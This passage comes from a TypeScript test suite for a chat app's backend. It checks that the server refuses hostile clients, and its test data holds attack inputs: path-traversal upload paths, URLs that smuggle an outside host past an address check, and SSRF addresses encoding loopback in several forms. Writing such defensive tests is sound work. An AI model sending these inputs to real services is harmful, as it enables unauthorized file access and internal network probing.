      (e) => seen.push(e),
    );
    await expect.poll(() => seen.length).toBe(1);
    // The order of these two commits is the point. The listener was allowed when it started, and
    // the message that follows matches its query, so a server that trusted the first check would
    // deliver it.
    fixture.server.service.system.commit([{ op: 'update', path: 'users/ana', data: { activo: false } }]);
    fixture.server.service.system.commit([{ op: 'set', path: 'chat_messages/late', data: { chat: chatRef('open'), user: ref('psy'), texto: 'después' } }]);
    // Exactly two entries: the messages at the start and one more. Had the late message been
    // delivered, the second entry would be a list of texts and the check below would fail on it.
    await expect.poll(() => seen.length).toBe(2);
    stop();
    expect(seen[1]).toMatchObject({ code: 'permission-denied' });
    // Ana is made active again because the allowed rows further down write as her, and the late
    // message is removed so that her chat holds what it held before.
    fixture.server.service.system.commit([
      { op: 'update', path: 'users/ana', data: { activo: true } },
      { op: 'delete', path: 'chat_messages/late' },
    ]);
  });
});

describe('the screens’ own writes', () => {
  // Passing means that the attempt resolves. The stored result is not looked at here, so a row
  // that needs a certain outcome has to check it itself, as the picker does.
  test.each(ALLOWED)('%s (%s): allowed', async (_name, uid, attempt) => {
    await attempt(as(uid));
  });
});

// The services beside the store, asked by real accounts over their own HTTP routes.
describe('hostile clients of the services', () => {
  let accounts: TestServer;
  let ana: Person;
  let bea: Person;
  let anaFile: UploadResult;
  /** A page on this machine that a link preview must never fetch. */
  let inside: http.Server;
  // Counts the requests that reach the inner page and is not reset between tests. Once a preview
  // has fetched it, the later address cases fail too, so look at the first failure.
  let insideHits = 0;

  // Returns a function and not the headers themselves, so that the clients can ask the person's
  // auth for them when they need them and not just once when the client is made.
  const headers = (p: Person) => () => p.auth.authHeaders();
  const storageOf = (p: Person) => createStorage({ baseUrl: accounts.url, authHeaders: headers(p) });
  // Read through the owner's own store, since another member would be refused. Ids and data are
  // both kept, so a replaced token shows as well as an added one.
  const tokensOf = async (p: Person) => (await getDocs(collection(p.store, `users/${p.uid}/fcm_tokens`))).docs.map((d) => [d.id, d.data()]);

  beforeAll(async () => {
    accounts = await startTestServer({ authenticate: 'accounts' });
    // Both are plain members, so neither has a right over the other that could explain an attempt
    // going through.
    [ana, bea] = await Promise.all([createPerson(accounts, { role: 'member' }), createPerson(accounts, { role: 'member' })]);
    anaFile = await storageOf(ana).uploadBytes(`users/${ana.uid}/uploads/photo.png`, PNG, { contentType: 'image/png' });
    // Gives Ana a registered device before the tests. The refused registration then has a list to
    // leave unchanged, and the push test has a token to send to.
    await httpsCallable(createFunctions({ baseUrl: accounts.url, authHeaders: headers(ana) }), 'addFcmToken')({ userDocPath: `users/${ana.uid}`, fcmToken: ANA_TOKEN, deviceType: 'Android' });
    // The page has a title of its own, so a preview that fetched it would be caught twice: by the
    // count of hits and by a title that is not null.
    inside = http.createServer((_req, res) => {
      insideHits++;
      res.setHeader('Content-Type', 'text/html').end('<html><head><title>interno</title></head></html>');
    });
    // Port 0 lets the system choose a free one, which the tests read back from address(). The
    // promise resolves once the server listens, so no test can run into a closed port and take
    // that for a refusal.
    await new Promise<void>((resolve) => inside.listen(0, '127.0.0.1', resolve));
  }, 60_000);

  afterAll(async () => {
    closeAll();
    await new Promise((resolve) => inside?.close(resolve));
    await accounts?.stop();
  });

  // The address names the public web address; the test server is asked directly.
  const local = (address: string) => {
    // Keeps the path and the query, which holds the download token, and swaps the origin for that
    // of the test server.
    const url = new URL(address);
    return accounts.url + url.pathname + url.search;
  };
  const fileBytes = async () => Buffer.from(await (await fetch(local(anaFile.metadata.downloadUrl))).arrayBuffer());

  // The climbing path has to be judged by where it leads. Its first '..' leaves uploads and the
  // second leaves Bea's folder, so it ends at Ana's photo. The page and the drawing are aimed at
  // Bea's own folder, so it is the declared type that must be refused there, and the code differs
  // accordingly.
  test.each<[string, (s: Storage) => Promise<unknown>, string]>([
    ['into another person’s folder', (s) => s.uploadBytes(`users/${ana.uid}/uploads/photo.png`, GIF, { contentType: 'image/gif' }), 'permission-denied'],
    ['climbing out of her own folder', (s) => s.uploadBytes(`users/${bea.uid}/uploads/../../${ana.uid}/uploads/photo.png`, GIF, { contentType: 'image/gif' }), 'permission-denied'],
    ['as a page', (s) => s.uploadBytes(`users/${bea.uid}/uploads/x.html`, PNG, { contentType: 'text/html' }), 'invalid-argument'],
    ['as a drawing that runs scripts', (s) => s.uploadBytes(`users/${bea.uid}/uploads/x.svg`, PNG, { contentType: 'image/svg+xml' }), 'invalid-argument'],
    ['asking for the address of another person’s file', (s) => s.getDownloadURL(`users/${ana.uid}/uploads/photo.png`), 'permission-denied'],
  ])('a member uploads %s: refused, the file unchanged', async (_name, attempt, code) => {
    await expect(attempt(storageOf(bea))).rejects.toMatchObject({ code });
    // Downloads Ana's photo again after each attempt, also after those aimed elsewhere, and
    // compares it byte for byte with what she uploaded.
    expect(await fileBytes()).toEqual(Buffer.from(PNG));
  });

  // The photo's address is shown to the other person of the chat, whose browser fetches it.
  test('a chat photo is only an address of a file uploaded here', async () => {
    const psy = await createPerson(accounts, { role: 'psychologist', active: true });
    const chat = doc(ana.store, 'chats', `${ana.uid}-${psy.uid}`);
    // Makes a chat that Ana may write into, so that the refusals below can come from the photo's
    // address alone.
    await setDoc(chat, { users: [ana.ref, doc(ana.store, 'users', psy.uid)], finalizado: false });
    const own = anaFile.metadata.downloadUrl;
    const url = new URL(own);
    // Each call makes a message with a new id and varies the image and nothing else. The text
    // stays empty, as for a message that is just a photo.
    const send = (image: string) => setDoc(doc(collection(ana.store, 'chat_messages')), { chat, user: ana.ref, texto: '', image });
    // Each entry bends the real address in one way. In the second, the server's host stands before
    // an @, where it is a user name, and the host really asked is tracker.test. In the third it is
    // the beginning of a longer host name. Checks that look for the server's address at the start
    // or somewhere inside the text would let such entries through, and the last four keep the
    // right host but change the path, the query, the fragment or the leading space.
    const refused = [
      `https://tracker.test${url.pathname}${url.search}`,
      `${url.protocol}//${url.host}@tracker.test${url.pathname}${url.search}`,
      `${url.protocol}//${url.host}.tracker.test${url.pathname}${url.search}`,
      `${url.origin}/api/anything${url.search}`,
      `${url.origin}/files/..${url.search}`,
      `${own}&then=https://tracker.test/`,
      `${own}#https://tracker.test/`,
      ` ${own}`,
    ];
    // The image is passed to expect as its message, so a failure names the address that got
    // through.
    for (const image of refused) await expect(send(image), image).rejects.toMatchObject({ code: 'permission-denied' });
    // The unchanged address must pass in the same chat. This shows that the refusals above were
    // about the bent addresses and not about the chat or the sender.
    await send(own);
    const photos = (await getDocs(query(collection(ana.store, 'chat_messages'), where('chat', '==', chat)))).docs.map((d) => d.get('image'));
    // Reads the whole chat back: one photo, so none of the refused messages was stored.
    expect(photos).toEqual([own]);
  });

  test('a download without the right token says no more than one of a file that is not there', async () => {
    const url = new URL(anaFile.metadata.downloadUrl);
    // Three downloads: the real file without a token, the real file with a wrong token of the
    // right length, and a file that was never uploaded. Keeping the length rules out an answer
    // that depends on the token's form.
    const answers = await Promise.all(
      [`${url.pathname}`, `${url.pathname}?token=${'0'.repeat(url.searchParams.get('token')!.length)}`, `/files/${encodeURIComponent(`users/${ana.uid}/uploads/none.png`)}`].map(async (p) => {
        const r = await fetch(accounts.url + p);
        return [r.status, await r.text()];
      }),
    );
    // Status and body are joined into one text per answer, and a set of equal texts has size 1. A
    // body that differed by a single word would make it 2.
    expect(new Set(answers.map((a) => JSON.stringify(a))).size).toBe(1);
    // Fixes which answer they share, since three equal answers of another kind, such as 500, would
    // also pass the line above.
    expect(answers[0]![0]).toBe(404);
  });

  test('a member registers a push token on another person’s document: refused, their tokens unchanged', async () => {
    const before = await tokensOf(ana);
    const call = httpsCallable(createFunctions({ baseUrl: accounts.url, authHeaders: headers(bea) }), 'addFcmToken');
    // Bea calls with her own valid credentials and names Ana's document, so the refusal must come
    // from comparing the two and not from a missing sign-in.
    await expect(call({ userDocPath: `users/${ana.uid}`, fcmToken: BEA_TOKEN, deviceType: 'Android' })).rejects.toMatchObject({ code: 'permission-denied' });
    expect(await tokensOf(ana)).toEqual(before);
  });

  test('a socket that announces another person’s device token gets none of their push messages', async () => {
    // The three sockets do exactly the same: announce Ana's token and write down the titles they
    // hear, marked with who heard them. Who is signed in is then the one difference between them.
    const heard = (store: Store, who: string, into: string[]) => {
      announceDevice(store, ANA_TOKEN);
      onPushMessage(store, (m) => into.push(`${who}: ${m.notification.title}`));
    };
    const got: string[] = [];
    // Bea's socket carries her own credentials and the next one carries none. The address changes
    // from http to ws at its start, so an https one would become wss.
    const thief = createStore({ url: accounts.url.replace(/^http/, 'ws') + '/ws', headers: headers(bea) });
    const nobody = createStore({ url: accounts.url.replace(/^http/, 'ws') + '/ws' });
    try {
      heard(ana.store, 'ana', got);
      heard(thief, 'bea', got);
      heard(nobody, 'signed out', got);
      // Announcements go out with the first request of each socket.
      await Promise.all([ana.store, thief].map((s) => getDoc(doc(s, 'users', ana.uid)).catch(() => null)));
      // The signed-out read may well be refused, and that is ignored: it is made to get the
      // announcement sent, not for its answer.
      await getDocs(collection(nobody, 'negocio')).catch(() => null);
      // The push goes in the way the command sends it, with the secret that the running server
      // wrote into its data directory.
      const sent = await fetch(`${accounts.url}/api/control/push`, {
        method: 'POST',
        headers: { 'Content-Type': 'application/json', Authorization: `Bearer ${readControlToken(accounts.dataDir)}` },
        body: JSON.stringify({ email: ana.email, initialPageName: 'Inicio', parameterData: '{}', title: 'para Ana' }),
      });
      expect(sent.status).toBe(200);
      // Polls for Ana's copy first. Comparing the whole list at once could fail just because
      // nothing had arrived yet.
      await expect.poll(() => got).toContain('ana: para Ana');
      // Ana's own socket heard it, so the others would have by now.
      expect(got).toEqual(['ana: para Ana']);
    } finally {
      // These two are made in this test, so they are closed here even when a check above fails.
      // Ana's store belongs to the whole block and stays open.
      thief.close();
      nobody.close();
    }
  });

  test('a member searches the people: refused', async () => {
    await expect(createSearch({ baseUrl: accounts.url, authHeaders: headers(bea) }).search('users', 'a')).rejects.toMatchObject({ code: 'permission-denied' });
  });

  test.each(['http://127.0.0.1:PORT/', 'http://localhost:PORT/', 'http://[::ffff:127.0.0.1]:PORT/', 'http://0x7f000001:PORT/', 'http://2130706433:PORT/', 'http://0.0.0.0:PORT/'])(
    'a link preview of %s fetches nothing on this machine',
    async (address) => {
      const port = String((inside.address() as { port: number }).port);
      const preview = await createLinkPreview({ baseUrl: accounts.url, authHeaders: headers(bea) }).preview(address.replace('PORT', port));
      // The call resolves with an empty preview and does not reject.
      expect(preview).toMatchObject({ title: null, description: null, image: null });
      // Needed beside the empty preview: a server that fetched the page and then threw the result
      // away would look the same to the caller, and the request would already have been made.
      expect(insideHits).toBe(0);
    },
  );

  test('a signed-out caller gets no link preview', async () => {
    // Made without authHeaders, so the refusal is unauthenticated here and not the
    // permission-denied that a signed-in member gets elsewhere in this block.
    await expect(createLinkPreview({ baseUrl: accounts.url }).preview('https://example.org/')).rejects.toMatchObject({ code: 'unauthenticated' });
  });
});
